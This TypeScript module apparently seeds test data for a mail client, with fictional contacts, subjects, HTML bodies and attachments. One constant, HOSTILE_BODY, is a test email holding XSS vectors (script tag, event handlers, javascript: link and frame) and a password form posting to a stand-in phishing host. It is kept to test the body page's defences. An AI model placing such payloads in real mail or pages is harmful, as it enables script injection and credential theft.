/** The people, subjects and bodies the seeded mail is made of. */
import type { Address, StoredContact } from './types';
import { pinyinOf } from './pinyin';
import { escapeHtml } from './util';

export interface Person extends StoredContact {
  company: string;
}

function person(name: string, address: string, company: string): Person {
  // The spelling is worked out when first read: the dictionary loads after this module.
  const entry = { name, address, company } as Person;
  Object.defineProperty(entry, 'pinyin', { enumerable: true, get: () => pinyinOf(name) });
  return entry;
}

/** Colleagues at the user's own company. */
export const COLLEAGUES: Person[] = [
  person('王芳', 'wang.fang@nuvexa.cn', 'Nuvexa'),
  person('张伟', 'zhang.wei@nuvexa.cn', 'Nuvexa'),
  person('刘洋', 'liu.yang@nuvexa.cn', 'Nuvexa'),
  person('陈静', 'chen.jing@nuvexa.cn', 'Nuvexa'),
  person('杨磊', 'yang.lei@nuvexa.cn', 'Nuvexa'),
  person('赵敏', 'zhao.min@nuvexa.cn', 'Nuvexa'),
  person('黄丽', 'huang.li@nuvexa.cn', 'Nuvexa'),
  person('周杰', 'zhou.jie@nuvexa.cn', 'Nuvexa'),
  person('吴婷', 'wu.ting@nuvexa.cn', 'Nuvexa'),
  person('徐强', 'xu.qiang@nuvexa.cn', 'Nuvexa'),
  person('孙悦', 'sun.yue@nuvexa.cn', 'Nuvexa'),
  person('马超', 'ma.chao@nuvexa.cn', 'Nuvexa'),
  person('朱琳', 'zhu.lin@nuvexa.cn', 'Nuvexa'),
  person('胡斌', 'hu.bin@nuvexa.cn', 'Nuvexa'),
  person('郭晶', 'guo.jing@nuvexa.cn', 'Nuvexa'),
  person('林涛', 'lin.tao@nuvexa.cn', 'Nuvexa'),
];

/** People of partner companies. */
export const PARTNERS: Person[] = [
  person('Anna Schmidt', 'anna.schmidt@globex.de', 'Globex'),
  person("Brian O'Neill", 'brian.oneill@globex.de', 'Globex'),
  person('Carlos Mendes', 'carlos.mendes@initech.us', 'Initech'),
  person('Diana Rossi', 'diana.rossi@initech.us', 'Initech'),
  person('Emily Clarke', 'emily.clarke@umbrella.jp', 'Umbrella'),
  person('Frank Müller', 'frank.mueller@globex.de', 'Globex'),
  person('Grace Kim', 'grace.kim@initech.us', 'Initech'),
  person('Henry Dubois', 'henry.dubois@umbrella.jp', 'Umbrella'),
  person('Isabel García', 'isabel.garcia@globex.de', 'Globex'),
  person('Kenji Sato', 'kenji.sato@umbrella.jp', 'Umbrella'),
  person('Laura Bianchi', 'laura.bianchi@initech.us', 'Initech'),
  person('Zoe Walker', 'zoe.walker@globex.de', 'Globex'),
];

/** Senders that are not people. */
export const SERVICES: Person[] = [
  person('IT 服务台', 'it-helpdesk@nuvexa.cn', 'Nuvexa'),
  person('HR 人力资源', 'hr@nuvexa.cn', 'Nuvexa'),
  person('400 客服中心', 'service@shopmall.cn', 'Shop'),
  person('Cloud Billing', 'billing@cloudhub.io', 'Cloud'),
];

/** Only on the server's address book. */
export const DIRECTORY_ONLY: Person[] = [
  person('何雪', 'he.xue@nuvexa.cn', 'Nuvexa'),
  person('高峰', 'gao.feng@nuvexa.cn', 'Nuvexa'),
  person('罗欣', 'luo.xin@nuvexa.cn', 'Nuvexa'),
  person('梁宇', 'liang.yu@nuvexa.cn', 'Nuvexa'),
  person('宋佳', 'song.jia@nuvexa.cn', 'Nuvexa'),
  person('Olivia Martin', 'olivia.martin@nuvexa.cn', 'Nuvexa'),
  person('Peter Novak', 'peter.novak@nuvexa.cn', 'Nuvexa'),
  person('Jack Thompson', 'jack.thompson@nuvexa.cn', 'Nuvexa'),
];

export function addressOf(p: Person): Address {
  return { displayName: p.name, mailBox: p.address };
}

export const SUBJECTS: string[] = [
  '关于下周项目评审的安排',
  '本周工作周报',
  'Q3 marketing budget draft',
  '请审批：差旅报销单',
  '客户需求变更说明',
  'Re: 合同条款确认',
  'Meeting notes – product roadmap',
  '服务器维护通知（周六凌晨）',
  'Invoice #2024-118 attached',
  '新员工入职培训安排',
  'Quick question about the API limits',
  '年度体检预约提醒',
  '会议室预订确认',
  'Updated slides for Thursday',
  '季度销售数据汇总',
  'Fw: 行业报告分享',
  'Shipping confirmation for order 55821',
  '测试环境账号申请',
  'Holiday schedule reminder',
  '团队建设活动报名',
  'Design review feedback',
  '采购申请：办公设备',
  'Partnership proposal – next steps',
  '系统上线检查清单',
  'Your weekly analytics summary',
  '培训课程资料',
  'Re: Budget approval',
  '安全意识培训通知',
  'Customer escalation: ticket 7731',
  '周五午餐聚会',
];

const PARAGRAPHS: string[] = [
  '附件是本周的进度汇总，请大家在周四之前补充各自负责部分的内容。',
  'Thanks for the quick turnaround on this. I have added my comments inline; the main open point is the delivery date for the second milestone.',
  '根据昨天会议的讨论结果，我们需要在下周一之前完成需求文档的修订，并提交给客户确认。',
  'Could you please double-check the figures in section 3? They do not match the numbers we shared with the finance team last month.',
  '如有任何问题，请随时与我联系。我的分机号码是 8021。',
  'Please find the updated version attached. The changes are highlighted in yellow so you can spot them quickly.',
  '本次维护预计持续两个小时，期间邮件和日历服务可能短暂不可用。',
  'Looking forward to our call next week. Let me know if Tuesday afternoon works for you.',
  '请各部门负责人于本月 25 日前提交下季度预算计划。',
  'We have received your request and a member of our team will get back to you within two business days.',
];

/** The paragraphs of a plain-text body, drawn with `pick`: one to three indexes. */
export function plainBodyParagraphs(pick: (n: number) => number): number[] {
  const count = 1 + pick(3);
  const chosen: number[] = [];
  for (let i = 0; i < count; i += 1) chosen.push(pick(PARAGRAPHS.length));
  return chosen;
}

/** The lines of a plain-text body of those paragraphs: greeting, paragraphs, signature. */
export function plainBodyParts(paragraphs: readonly number[], sender: string): string[] {
  const parts: string[] = ['您好，', ''];
  for (const index of paragraphs) parts.push(PARAGRAPHS[index] ?? '');
  parts.push('', '谢谢！', sender);
  return parts;
}

/** The plain-text body of those paragraphs, with a signature. */
export function plainBodyOf(paragraphs: readonly number[], sender: string): string {
  return plainBodyParts(paragraphs, sender).join('\n');
}

/** A plain-text body of a few paragraphs, with a signature. */
export function plainBody(pick: (n: number) => number, sender: string): string {
  return plainBodyOf(plainBodyParagraphs(pick), sender);
}

/** An HTML body with a table, a list and a link. */
export function htmlBody(pick: (n: number) => number, sender: string, subject: string): string {
  const rows = [1, 2, 3, 4]
    .map(
      (n) =>
        `<tr><td style="padding:4px 8px;border:1px solid #ddd">项目 ${n}</td><td style="padding:4px 8px;border:1px solid #ddd">${20 + pick(80)}%</td></tr>`,
    )
    .join('');
  return (
    `<div style="font-family:sans-serif;font-size:14px;color:#333">` +
    `<p>各位好，</p><p>${escapeHtml(PARAGRAPHS[pick(PARAGRAPHS.length)] ?? '')}</p>` +
    `<h3 style="color:#0d81ff">${escapeHtml(subject)}</h3>` +
    `<table style="border-collapse:collapse">${rows}</table>` +
    `<ul><li>${escapeHtml(PARAGRAPHS[pick(PARAGRAPHS.length)] ?? '')}</li><li>Next review: Friday 10:00</li></ul>` +
    `<p>More details on the <a href="https://intranet.nuvexa.example/projects">project page</a>.</p>` +
    `<p style="color:#888">— ${escapeHtml(sender)}</p></div>`
  );
}

export function newsletterBody(issue: number): string {
  return (
    `<div style="max-width:600px;margin:0 auto;font-family:Georgia,serif">` +
    `<div style="background:#0d81ff;color:#fff;padding:16px;font-size:20px">Nuvexa Weekly · No. ${issue}</div>` +
    `<p style="padding:8px 16px">本周要闻：新办公楼启用、Q3 目标进展、员工俱乐部活动。</p>` +
    `<table width="100%" style="border-collapse:collapse"><tr>` +
    `<td style="padding:8px;border-bottom:1px solid #eee">📈 销售额环比增长 12%</td></tr>` +
    `<tr><td style="padding:8px;border-bottom:1px solid #eee">🏢 The new office opens on Monday</td></tr></table>` +
    `<p style="padding:8px 16px;font-size:12px;color:#999">` +
    `<a href="https://news.nuvexa.example/unsubscribe">Unsubscribe</a> · <a href="mailto:news@nuvexa.cn">Contact us</a></p></div>`
  );
}

/**
 * A mail that tries to run code in the reader: a script element, an event handler attribute,
 * a `javascript:` link and a frame. Kept so that the body page's defences can be tested.
 */
export const HOSTILE_BODY =
  `<div><p>请点击下面的链接确认您的账户信息。Please confirm your account.</p>` +
  `<script>window.__hostileScriptRan = true; alert('script in body');</script>` +
  `<img src="cid:missing-image" onerror="window.__hostileHandlerRan = true">` +
  `<p><a id="hostile-link" href="javascript:window.__hostileLinkRan=true;alert('javascript link')">立即确认 / Confirm now</a></p>` +
  `<iframe src="javascript:parent.__hostileFrameRan=true"></iframe>` +
  `<form action="https://phish.example/collect" method="post"><input name="password" type="password"><button>提交</button></form>` +
  `<p onclick="window.__hostileClickRan=true">安全团队 Security team</p></div>`;

/** A body long enough to arrive in two steps. */
export function longBody(): string {
  const parts: string[] = [
    '<div style="font-size:14px;line-height:1.6">',
    '<h2>2024 年度技术白皮书（全文）</h2>',
  ];
  for (let i = 1; i <= 40; i += 1) {
    parts.push(
      `<h4>第 ${i} 节</h4><p>${escapeHtml(PARAGRAPHS[i % PARAGRAPHS.length] ?? '')} ` +
        `${escapeHtml(PARAGRAPHS[(i * 3) % PARAGRAPHS.length] ?? '')}</p>`,
    );
  }
  parts.push('<p><b>— 全文完 / End of document —</b></p></div>');
  return parts.join('');
}

export function inlineImagesBody(): string {
  return (
    `<div style="font-size:14px"><p>Hi team, here are this month's charts:</p>` +
    `<p><img src="cid:chart-sales@nuvexa.example" alt="sales chart" width="240"></p>` +
    `<p>And the new logo proposal:</p>` +
    `<p><img src="cid:logo-draft@nuvexa.example" alt="logo" width="240"></p>` +
    `<p>Best, Zoe</p></div>`
  );
}

export function meetingBody(title: string, note: string): string {
  return `<div><p>${escapeHtml(title)}</p><p>${escapeHtml(note)}</p></div>`;
}

export interface AttachmentKind {
  name: string;
  contentType: string;
  size: number;
}

export const ATTACHMENTS: AttachmentKind[] = [
  { name: '项目计划书', contentType: 'pdf', size: 482_133 },
  { name: '会议纪要', contentType: 'docx', size: 38_912 },
  { name: 'Q3_budget', contentType: 'xlsx', size: 96_410 },
  { name: 'site_photo', contentType: 'jpg', size: 1_845_220 },
  { name: 'design_assets', contentType: 'zip', size: 12_482_001 },
  { name: 'screenshot', contentType: 'png', size: 254_877 },
  { name: 'quarterly_report_2024_final_version', contentType: 'pptx', size: 5_120_333 },
  { name: 'contract', contentType: 'pdf', size: 211_004 },
];
